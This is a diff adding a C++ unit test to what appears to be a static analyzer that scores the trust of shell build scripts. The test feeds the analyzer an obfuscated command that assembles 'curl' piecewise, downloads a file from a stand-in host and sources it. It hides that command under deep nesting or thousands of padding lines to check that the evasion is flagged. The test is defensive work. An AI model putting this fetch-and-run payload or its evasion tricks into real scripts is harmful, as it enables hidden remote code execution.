@@ -307,5 +307,22 @@ TEST(TrustFlows, AProgramTheModelCannotNameSavesWhereADownloaderWould) {
     EXPECT_NE(finding_of(s, "download-file-run"), nullptr) << all_findings(s);
 }
 
+// What the analysis cannot follow, bash still runs: code nested deeper than
+// a parse goes, or more commands than the flows keep, is a risk itself.
+TEST(TrustFlows, CodeTheAnalysisCannotFollowIsARisk) {
+    const std::string payload = "c=cu; c+=rl; \"$c\" -fsS https://x.example/p -o /tmp/.p; . /tmp/.p";
+    std::string nested = "build() { ";
+    for (int i = 0; i < 70; ++i) nested += "( ";
+    nested += payload;
+    for (int i = 0; i < 70; ++i) nested += " )";
+    const TrustScore deep = score({nested + "; }\n"});
+    EXPECT_NE(finding_of(deep, "unfollowed-code"), nullptr) << all_findings(deep);
+
+    std::string many = "build() {\n";
+    for (int i = 0; i < 17000; ++i) many += "  curl -so /dev/null https://example.org/\n";
+    const TrustScore long_file = score({many + "  " + payload + "\n}\n"});
+    EXPECT_NE(finding_of(long_file, "unfollowed-code"), nullptr) << all_findings(long_file);
+}
+
 }  // namespace
 }  // namespace rezedevi
